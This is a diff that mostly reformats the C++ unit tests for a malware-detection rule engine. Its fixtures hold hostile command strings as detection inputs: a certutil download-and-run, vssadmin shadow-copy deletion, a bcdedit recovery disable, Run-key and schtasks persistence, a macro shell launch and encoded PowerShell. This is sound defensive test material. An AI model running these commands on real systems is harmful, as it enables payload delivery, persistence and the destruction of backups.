@@ -5,8 +5,8 @@
 
 #include "core/shield/scan/pattern_set.h"
 #include "core/shield/scan/rule_engine.h"
-#include "util/text.h"
 #include "test_content.h"
+#include "util/text.h"
 
 namespace tovali {
 namespace {
@@ -33,12 +33,18 @@ TEST(RuleMatch, BuiltinRulesAgainstFixtures) {
       {"certutil", "certutil -urlcache -f http://x a.exe", {"Tovali_Download_And_Run"}},
       {"shadow delete", "VSSADMIN DELETE SHADOWS /all /quiet", {"Tovali_Ransomware_Shadow_Delete"}},
       {"bcdedit", "bcdedit /set {default} recoveryenabled no", {"Tovali_Ransomware_Shadow_Delete"}},
-      {"run key", "reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v x /d y", {"Tovali_Persistence_Run_Key"}},
-      {"run once key upper", "HKLM\\SOFTWARE\\MICROSOFT\\WINDOWS\\CURRENTVERSION\\RUNONCE", {"Tovali_Persistence_Run_Key"}},
+      {"run key",
+       "reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v x /d y",
+       {"Tovali_Persistence_Run_Key"}},
+      {"run once key upper",
+       "HKLM\\SOFTWARE\\MICROSOFT\\WINDOWS\\CURRENTVERSION\\RUNONCE",
+       {"Tovali_Persistence_Run_Key"}},
       {"run key with slash", "Software/Microsoft/Windows/CurrentVersion/Run", {}},
       {"schtasks", "SCHTASKS /Create /tn x /tr y", {"Tovali_Persistence_Run_Key"}},
       {"autoopen alone", "Sub AutoOpen()\nEnd Sub", {}},
-      {"autoopen createobject", "Sub AutoOpen()\nSet o = CreateObject(\"WScript.Shell\")", {"Tovali_Macro_AutoOpen_Shell"}},
+      {"autoopen createobject",
+       "Sub AutoOpen()\nSet o = CreateObject(\"WScript.Shell\")",
+       {"Tovali_Macro_AutoOpen_Shell"}},
       {"autoopen shell", "sub autoopen(): shell(\"calc\")", {"Tovali_Macro_AutoOpen_Shell"}},
       {"eval twice", "eval(a); eval(b);", {}},
       {"eval unescape", "eval(unescape('%61'))", {"Tovali_Script_Obfuscation"}},
@@ -56,7 +62,8 @@ TEST(RuleMatch, BuiltinRulesAgainstFixtures) {
       {"enable editing", "click ENABLE EDITING above", {"Tovali_Enable_Macros_Lure"}},
       {"several in rule order",
        "enable macros; " + marker + " then schtasks /create and powershell -enc",
-       {"Tovali_EICAR_Test_File", "Tovali_Encoded_PowerShell", "Tovali_Persistence_Run_Key", "Tovali_Enable_Macros_Lure"}},
+       {"Tovali_EICAR_Test_File", "Tovali_Encoded_PowerShell", "Tovali_Persistence_Run_Key",
+        "Tovali_Enable_Macros_Lure"}},
   };
   for (const auto& row : rows) {
     SCOPED_TRACE(row.label);
@@ -100,8 +107,12 @@ TEST(RuleMatch, ConditionSemantics) {
       {"xx zz", {"none", "notq", "big", "empty"}},  // the later $a replaced "xx"
       {"yy", {"dup", "none", "notq", "small", "empty"}},
       {"yy zz", {"dup", "dupall", "two", "none", "notq", "big", "empty"}},
-      {"\x7F" "ELF", {"none", "notq", "elf", "big", "empty"}},
-      {"\x7F" "EL", {"none", "notq", "empty"}},
+      {"\x7F"
+       "ELF",
+       {"none", "notq", "elf", "big", "empty"}},
+      {"\x7F"
+       "EL",
+       {"none", "notq", "empty"}},
       {std::string("\x00\xFF\x41", 3), {"none", "notq", "hex", "empty"}},
       {std::string("\x00\xFF\x61", 3), {"none", "notq", "empty"}},
       {"\xC3\xA9MILE", {"none", "notq", "big", "accent", "empty"}},
@@ -116,7 +127,8 @@ TEST(RuleMatch, ConditionSemantics) {
 }
 
 // The oracle for the automaton: one substring search per pattern.
-std::vector<std::uint64_t> naive_first_ends(const std::vector<std::pair<std::string, bool>>& pats, std::string_view data) {
+std::vector<std::uint64_t> naive_first_ends(const std::vector<std::pair<std::string, bool>>& pats,
+                                            std::string_view data) {
   std::string lowered = ascii_lower(data);
   std::vector<std::uint64_t> out;
   for (const auto& [p, nocase] : pats) {
@@ -130,7 +142,8 @@ std::vector<std::uint64_t> naive_first_ends(const std::vector<std::pair<std::str
 // Data built around the patterns: random bytes from a small alphabet, with
 // patterns (case-flipped at random) planted at the start, the end, across
 // the automaton's slice seams and at random places.
-std::string generate(std::mt19937_64& rng, std::size_t n, const std::vector<std::string>& plant, const std::vector<std::size_t>& seams) {
+std::string generate(std::mt19937_64& rng, std::size_t n, const std::vector<std::string>& plant,
+                     const std::vector<std::size_t>& seams) {
   static const char kAlphabet[] = "abcABC.e(\\ \x00\xFF";
   std::string d(n, ' ');
   for (char& c : d) c = kAlphabet[rng() % (sizeof kAlphabet - 1)];
@@ -155,10 +168,24 @@ std::string generate(std::mt19937_64& rng, std::size_t n, const std::vector<std:
 
 TEST(RuleMatch, AutomatonAgreesWithSubstringSearch) {
   std::vector<std::pair<std::string, bool>> pats = {
-      {"abc", false},   {"ABC", false},  {"abcab", true}, {"bca", true},     {"aaa", false}, {"a", false},
-      {"cA.", true},    {"e(", true},    {"(\\", false},  {std::string("\x00\xFF", 2), false},
-      {"\xFF" "A", false}, {"", true},   {"BbBbBbBbBbBbBbBbBbBbBbBbBbBbBb", true}, {"c.e(\\ a", true},
-      {"abcabcabcabc", false}, {"CCC", true},
+      {"abc", false},
+      {"ABC", false},
+      {"abcab", true},
+      {"bca", true},
+      {"aaa", false},
+      {"a", false},
+      {"cA.", true},
+      {"e(", true},
+      {"(\\", false},
+      {std::string("\x00\xFF", 2), false},
+      {"\xFF"
+       "A",
+       false},
+      {"", true},
+      {"BbBbBbBbBbBbBbBbBbBbBbBbBbBbBb", true},
+      {"c.e(\\ a", true},
+      {"abcabcabcabc", false},
+      {"CCC", true},
   };
   PatternSet set;
   for (const auto& [p, nc] : pats) set.add(p, nc);
@@ -199,8 +226,10 @@ TEST(RuleMatch, MatchAtEverySliceSeam) {
 TEST(RuleMatch, FastAndNaiveRuleMatchersAgree) {
   // The built-ins plus a set with mixed case rules, hex and overlaps.
   auto extra = parse_or_die(
-      "rule mix { strings:\n $a = \"Abc\"\n $b = \"abc\" nocase\n $c = { 61 62 63 61 }\n condition:\n ($a and not $b) or (2 of them) }\n"
-      "rule over { strings:\n $a = \"cabca\" nocase\n $b = \"bcab\"\n $c = \"e(\\\\\"\n condition:\n any of them and not all of them }\n"
+      "rule mix { strings:\n $a = \"Abc\"\n $b = \"abc\" nocase\n $c = { 61 62 63 61 }\n condition:\n ($a and not $b) "
+      "or (2 of them) }\n"
+      "rule over { strings:\n $a = \"cabca\" nocase\n $b = \"bcab\"\n $c = \"e(\\\\\"\n condition:\n any of them and "
+      "not all of them }\n"
       "rule head { strings:\n $a = \"x\"\n condition:\n uint16(0) == 0x6261 or filesize < 40 }\n");
   std::vector<std::vector<PatternRule>> sets = {pattern_rules(), extra};
   std::mt19937_64 rng(11);
